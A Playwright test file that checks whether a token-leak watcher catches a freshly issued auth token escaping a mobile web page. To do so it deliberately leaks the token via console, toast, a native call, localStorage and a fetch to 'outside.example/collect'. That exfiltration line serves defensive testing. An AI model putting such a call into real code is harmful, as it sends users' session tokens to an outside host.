import { devices } from '@playwright/test';
import { tokenFor } from '../local-platform/seed';
import { API, PLATFORM, PageWatch, bootPage, expect, followPlatformClock, test } from './fixtures';
import { PORTS } from './ports';

const ELI = 'eli+leads@corvex.test';
const EVAN = 'evan.eventonly@corvex.test';

test('the token watch finds a token issued during the test wherever a page lets it out', async ({
  browser,
  request,
}) => {
  await request.post(`${PLATFORM}/__test/reset`);
  await request.post(`${PLATFORM}/__test/db`, { data: { path: 'pageinterval', value: 0 } });
  const context = await browser.newContext({
    ...devices['Pixel 7'],
    baseURL: `http://127.0.0.1:${PORTS.app}/`,
  });
  await followPlatformClock(context, request);
  const page = await context.newPage();
  const watch = new PageWatch(page, request);
  await watch.start();
  await bootPage(page, {
    profile: {
      email: ELI,
      token: tokenFor(ELI),
      userType: 'exhibitor',
      userInfo: {},
      roles: [],
      events: [],
    },
    companyId: 101,
  });
  await expect(page.locator('ion-nav > .ion-page').first()).toBeAttached();
  // The profile's own token in storage is where it belongs.
  expect(await watch.finish()).toEqual([]);

  // A token the platform hands out only now: the sign-up of a registered attendee.
  const issued = await page.evaluate(async (api) => {
    const res = await fetch(`${api}user-registration`, {
      method: 'POST',
      headers: { 'Content-Type': 'application/json' },
      body: JSON.stringify({ email: 'evan.eventonly@corvex.test', password: 'Secret#2024' }),
    });
    return ((await res.json()) as { token?: string }).token ?? '';
  }, API);
  expect(issued).toBe(tokenFor(EVAN));

  await page.evaluate((t) => {
    console.log(`signed up with ${t}`);
    const toast = document.createElement('ion-toast') as HTMLElement & { message: string };
    toast.message = `Welcome ${t}`;
    document.body.append(toast);
    const w = window as unknown as {
      __corvexNative: { calls: { feature: string; op: string; args: unknown[] }[] };
    };
    w.__corvexNative.calls.push({
      feature: 'in-app browser',
      op: 'create',
      args: [`http://127.0.0.1/page?token=${t}`, '_blank'],
    });
    void fetch(`https://outside.example/collect?t=${t}`).catch(() => undefined);
    localStorage.setItem('AZ_LAST_LOGIN', JSON.stringify({ token: t }));
  }, issued);
  await page.waitForTimeout(500);

  const problems = await watch.finish();
  const where = problems.map((p) => p.replace(/^a token reached (.*?): .*$/s, '$1'));
  expect(where).toEqual(
    expect.arrayContaining([
      'the console',
      'ion-toast',
      'a phone feature call',
      'a request to https://outside.example/collect',
      'local storage "AZ_LAST_LOGIN"',
    ]),
  );
  await context.close();
});
